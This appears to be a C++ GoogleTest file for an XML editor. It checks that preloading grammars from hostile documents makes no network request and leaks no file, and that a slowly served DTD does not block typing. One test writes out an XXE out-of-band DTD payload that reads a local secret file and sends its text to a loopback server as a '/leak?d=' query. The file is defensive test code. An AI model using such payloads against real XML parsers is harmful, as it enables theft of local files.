// The grammars the editor preloads for completion, against hostile
// documents and a logging HTTP server of the test's own on 127.0.0.1: a DTD
// that builds a URL out of a local file's text (out of band), a DTD whose
// parameter entity is on the server, and a Relax NG schema that includes
// and references schemas there, each opened at start and by a hand-over,
// make no connection, and no file under the test's home holds the secret;
// a DTD on a server that answers one byte a second (network fetches
// allowed) leaves the window answering keys while it is read.
//
// TAVRIX_APP_SCREENSHOTS=<folder> keeps the grabs as preload-*.ppm.
#include <arpa/inet.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>
#include <xcb/xcb.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <fstream>
#include <mutex>
#include <string>
#include <thread>
#include <vector>

#include "App/Display/ProgramFixture.h"
#include "Support/LoopbackListener.h"

// A namespace of its own: the display tests share one unity batch.
namespace GrammarPreload {
namespace {

using namespace TavrixDisplay;

// An HTTP server on a free port of 127.0.0.1 that logs the request line of
// every connection and answers 404, or, with Slow, a DTD one byte a second
// (until the test ends).
class TyLoggingServer {
 public:
  explicit TyLoggingServer(bool Slow = false) : _Slow(Slow) {
    _Listener = ListenOnLoopback(SOCK_CLOEXEC, Port);
    _Thread = std::thread([this] { Serve(); });
  }
  ~TyLoggingServer() {
    _Stop = true;
    _Thread.join();
    close(_Listener);
  }
  TyLoggingServer(const TyLoggingServer&) = delete;
  TyLoggingServer& operator=(const TyLoggingServer&) = delete;
  std::string URL(const std::string& Path) const { return "http://127.0.0.1:" + std::to_string(Port) + Path; }
  std::vector<std::string> Requests() {
    std::lock_guard G(_Lock);
    return _Requests;
  }
  // Whether a slow answer is still being sent to a client that has not
  // closed its connection.
  bool Sending() {
    std::lock_guard G(_Lock);
    return _Sending > 0;
  }
  int Port = 0;

 private:
  void Serve() {
    std::vector<int> Slow;
    const std::string Body = "<!ELEMENT doc (part*)>\n<!ELEMENT part EMPTY>\n<!-- read one byte a second -->\n";
    size_t Sent = 0;
    auto Last = std::chrono::steady_clock::now();
    while (!_Stop) {
      pollfd P{_Listener, POLLIN, 0};
      if (poll(&P, 1, 20) == 1) {
        const int C = accept4(_Listener, nullptr, nullptr, SOCK_CLOEXEC);
        if (C >= 0) {
          std::string Request;
          char Buffer[4096];
          for (pollfd R{C, POLLIN, 0}; Request.find("\r\n\r\n") == std::string::npos && poll(&R, 1, 2000) == 1;) {
            const ssize_t N = read(C, Buffer, sizeof Buffer);
            if (N <= 0) break;
            Request.append(Buffer, size_t(N));
          }
          {
            std::lock_guard G(_Lock);
            _Requests.push_back(Request.substr(0, Request.find("\r\n")));
          }
          if (_Slow) {
            const std::string Head = "HTTP/1.1 200 OK\r\nContent-Type: application/xml-dtd\r\nContent-Length: " +
                                     std::to_string(Body.size()) + "\r\n\r\n";
            (void)!send(C, Head.data(), Head.size(), MSG_NOSIGNAL);
            Slow.push_back(C);
          } else {
            const std::string Reply = "HTTP/1.1 404 Not Found\r\nContent-Length: 0\r\nConnection: close\r\n\r\n";
            (void)!send(C, Reply.data(), Reply.size(), MSG_NOSIGNAL);
            close(C);
          }
        }
      }
      // A client that closed its connection is done with.
      for (auto It = Slow.begin(); It != Slow.end();) {
        char Byte;
        if (pollfd R{*It, POLLIN, 0}; poll(&R, 1, 0) == 1 && recv(*It, &Byte, 1, MSG_DONTWAIT) <= 0) {
          close(*It);
          It = Slow.erase(It);
        } else {
          ++It;
        }
      }
      // One byte a second to every slow connection.
      if (!Slow.empty() && std::chrono::steady_clock::now() - Last >= std::chrono::seconds(1) && Sent < Body.size()) {
        for (int C : Slow) (void)!send(C, Body.data() + Sent, 1, MSG_NOSIGNAL);
        ++Sent;
        Last = std::chrono::steady_clock::now();
      }
      std::lock_guard G(_Lock);
      _Sending = Sent < Body.size() ? Slow.size() : 0;
    }
    for (int C : Slow) close(C);
  }
  bool _Slow;
  int _Listener = -1;
  std::atomic<bool> _Stop{false};
  std::mutex _Lock;
  std::vector<std::string> _Requests;
  size_t _Sending = 0;
  std::thread _Thread;
};

class GrammarPreloadDisplay : public TyProgramFixture {
 protected:
  // The shipped preferences with network fetches of grammars allowed.
  void AllowNetworkGrammarFetches() {
    std::string P = ReadFile(std::filesystem::path(TAVRIX_PROBE_FOLDER) / "Settings" / "Preferences.xml");
    const std::string Tag = "<network_grammar_fetches>false</network_grammar_fetches>";
    const size_t At = P.find(Tag);
    ASSERT_NE(At, std::string::npos);
    P.replace(At, Tag.size(), "<network_grammar_fetches>true</network_grammar_fetches>");
    const std::filesystem::path Settings = Root / "config" / "Tavrix 22" / "Settings";
    std::filesystem::create_directories(Settings);
    std::filesystem::permissions(Settings, std::filesystem::perms::owner_all);
    std::ofstream(Settings / "Preferences.xml", std::ios::binary) << P;
  }
  // The syntax files below the test's cache folder.
  std::vector<std::filesystem::path> SyntaxFiles() {
    std::vector<std::filesystem::path> Files;
    std::error_code E;
    for (auto It = std::filesystem::recursive_directory_iterator(Root / "cache", E);
         !E && It != std::filesystem::recursive_directory_iterator(); It.increment(E))
      if (It->is_regular_file() && It->path().extension() == ".syn") Files.push_back(It->path());
    return Files;
  }
  // The files below the test's folder (the secret's own folder left out)
  // whose bytes hold Text.
  std::vector<std::string> FilesHolding(const std::string& Text, const std::filesystem::path& Except) {
    std::vector<std::string> Found;
    std::error_code E;
    for (auto It = std::filesystem::recursive_directory_iterator(Root.Path(), E);
         !E && It != std::filesystem::recursive_directory_iterator(); It.increment(E)) {
      if (It->path() == Except) {
        It.disable_recursion_pending();
        continue;
      }
      if (It->is_regular_file(E) && !It->is_symlink(E) && ReadFile(It->path()).find(Text) != std::string::npos)
        Found.push_back(It->path().string());
    }
    return Found;
  }
};

TEST_F(GrammarPreloadDisplay, HostileGrammarsOpenedAtStartAndHandedOverReachNoServerAndLeakNoFile) {
  TyLoggingServer Server;
  const std::string Secret = "S3cret-of-another-folder";
  const std::filesystem::path Other = Root / "other";
  std::filesystem::create_directories(Other);
  std::ofstream(Other / "secret.txt") << Secret;
  const std::string SecretURL = "file://" + (Other / "secret.txt").string();
  // Out of band: the file's text becomes the query of a URL on the server.
  WriteDocument("oob.dtd", "<!ENTITY % file SYSTEM \"" + SecretURL + "\">\n<!ENTITY % e \"<!ENTITY &#x25; x SYSTEM '" +
                               Server.URL("/leak?d=") + "%file;'>\">\n%e; %x;\n<!ELEMENT doc (#PCDATA)>\n");
  const auto OOB = WriteDocument("oob.xml", "<?xml version=\"1.0\"?>\n<!DOCTYPE doc SYSTEM \"oob.dtd\">\n<doc/>\n");
  // A plain parameter entity on the server.
  WriteDocument("pe.dtd", "<!ENTITY % m SYSTEM \"" + Server.URL("/m.ent") + "\">\n%m;\n<!ELEMENT doc (#PCDATA)>\n");
  const auto PE = WriteDocument("pe.xml", "<?xml version=\"1.0\"?>\n<!DOCTYPE doc SYSTEM \"pe.dtd\">\n<doc/>\n");
  // A Relax NG schema that includes one schema there and references another.
  WriteDocument("inc.rng", "<grammar xmlns=\"http://relaxng.org/ns/structure/1.0\"><include href=\"" +
                               Server.URL("/inc.rng") + "\"/><start><element name=\"doc\"><externalRef href=\"" +
                               Server.URL("/ref.rng") + "\"/></element></start></grammar>\n");
  const auto RNG = WriteDocument(
      "rng.xml", "<?xml-model href=\"inc.rng\" schematypens=\"http://relaxng.org/ns/structure/1.0\"?>\n<doc/>\n");

  Start(OOB);
  const xcb_window_t W = DocumentWindow(OOB);
  ASSERT_NE(W, 0u) << "the document window did not appear";
  Focus(W);
  for (const auto& File : {PE, RNG}) {
    const pid_t Second = SpawnProgram({TAVRIX_PROGRAM, File.string()}, Environment(), (Root / "second.log").string());
    ASSERT_GT(Second, 0);
    ASSERT_EQ(WaitExit(Second, 60s), std::optional<int>(0)) << "the hand-over did not end";
    for (int I = 0; I < 400 && Screen->Title(W).find(File.filename().string()) == std::string::npos; ++I)
      std::this_thread::sleep_for(25ms);
    EXPECT_NE(Screen->Title(W).find(File.filename().string()), std::string::npos) << File << " did not open";
  }
  // Each of the three grammars leaves its (error) syntax file once its
  // preload has ended.
  const auto Began = TyClock::now();
  const auto Preloaded = [&] {
    int Found = 0;
    for (const auto& Syn : SyntaxFiles())
      for (const char* Grammar : {"oob.dtd.syn", "pe.dtd.syn", "inc.rng.syn"})
        Found += Syn.filename().string().ends_with(Grammar);
    return Found == 3;
  };
  while (!Preloaded() && TyClock::now() - Began < 60s) std::this_thread::sleep_for(50ms);
  Keep(SteadyGrab(W), "preload-hostile");
  EXPECT_TRUE(Preloaded()) << "the preloads did not end";
  const std::vector<std::string> Requests = Server.Requests();
  std::string Asked;
  for (const std::string& R : Requests) Asked += "\n  " + R;
  EXPECT_TRUE(Requests.empty()) << "the server was asked:" << Asked;
  const std::vector<std::string> Holding = FilesHolding(Secret, Other);
  EXPECT_TRUE(Holding.empty()) << "the secret is in " << Holding.front();
  // The syntax files are the user's alone.
  for (const auto& Syn : SyntaxFiles())
    EXPECT_EQ(std::filesystem::status(Syn).permissions() &
                  (std::filesystem::perms::group_all | std::filesystem::perms::others_all),
              std::filesystem::perms::none)
        << Syn;
}

TEST_F(GrammarPreloadDisplay, KeysReachTheDocumentWhileADTDComesOneByteASecond) {
  AllowNetworkGrammarFetches();
  TyLoggingServer Server(true);
  const auto File = WriteDocument("slow.xml", "<?xml version=\"1.0\"?>\n<!DOCTYPE doc SYSTEM \"" +
                                                  Server.URL("/slow.dtd") + "\">\n<doc>\n\n</doc>\n");
  const auto Began = TyClock::now();
  Start(File);
  const xcb_window_t W = DocumentWindow(File);
  ASSERT_NE(W, 0u) << "the document window did not appear";
  Focus(W);
  // The DTD is being read (one byte a second for more than a minute).
  while (!Server.Sending() && TyClock::now() - Began < 60s) std::this_thread::sleep_for(20ms);
  ASSERT_TRUE(Server.Sending()) << "the DTD is not being read";
  Xdotool({"key", "ctrl+Home", "Down", "Down", "Down"});
  TyGrab Last = SteadyGrab(W);
  auto Slowest = 0ms;
  for (int K = 0; K < 6; ++K) {
    Xdotool({"type", "x"});
    const auto Sent = TyClock::now();
    const TyGrab Now = GrabUntil(W, 10s, [&](const TyGrab& G) { return G.Pixels != Last.Pixels; });
    Slowest = std::max(Slowest, std::chrono::duration_cast<std::chrono::milliseconds>(TyClock::now() - Sent));
    ASSERT_NE(Now.Pixels, Last.Pixels) << "key " << K << " did not show";
    Last = SteadyGrab(W);
  }
  Keep(Last, "preload-slow");
  // A document handed over meanwhile opens at once.
  const auto Other = WriteDocument("other.xml", "<other/>\n");
  const auto Handed = TyClock::now();
  const pid_t Second = SpawnProgram({TAVRIX_PROGRAM, Other.string()}, Environment(), (Root / "second.log").string());
  ASSERT_GT(Second, 0);
  ASSERT_EQ(WaitExit(Second, 60s), std::optional<int>(0)) << "the hand-over did not end";
  while (Screen->Title(W).find("other.xml") == std::string::npos && TyClock::now() - Handed < 20s)
    std::this_thread::sleep_for(25ms);
  const auto Opened = TyClock::now() - Handed;
  // All of it while the DTD was still being read.
  EXPECT_TRUE(Server.Sending()) << "the DTD's reading ended before the checks";
  EXPECT_LT(Slowest, 100ms) << "a key waited for the DTD";
  EXPECT_LT(Opened, 10s) << "the hand-over waited for the DTD";

  // Closed while the DTD is still being read, the program ends at once and
  // cleanly (the typed text saved first, so that nothing asks).
  Xdotool({"key", "ctrl+Tab"});
  while (Screen->Title(W).find("slow.xml") == std::string::npos && TyClock::now() - Handed < 20s)
    std::this_thread::sleep_for(25ms);
  Xdotool({"key", "ctrl+s"});
  while (ReadFile(File).find("xxxxxx") == std::string::npos && TyClock::now() - Handed < 20s)
    std::this_thread::sleep_for(25ms);
  ASSERT_NE(ReadFile(File).find("xxxxxx"), std::string::npos) << "the document was not saved";
  const auto Closing = TyClock::now();
  Screen->SendDeleteWindow(W);
  EXPECT_EQ(WaitChild(30s), std::optional<int>(0)) << "the program did not end cleanly";
  EXPECT_LT(TyClock::now() - Closing, 15s) << "the end waited for the DTD";
}

}  // namespace
}  // namespace GrammarPreload
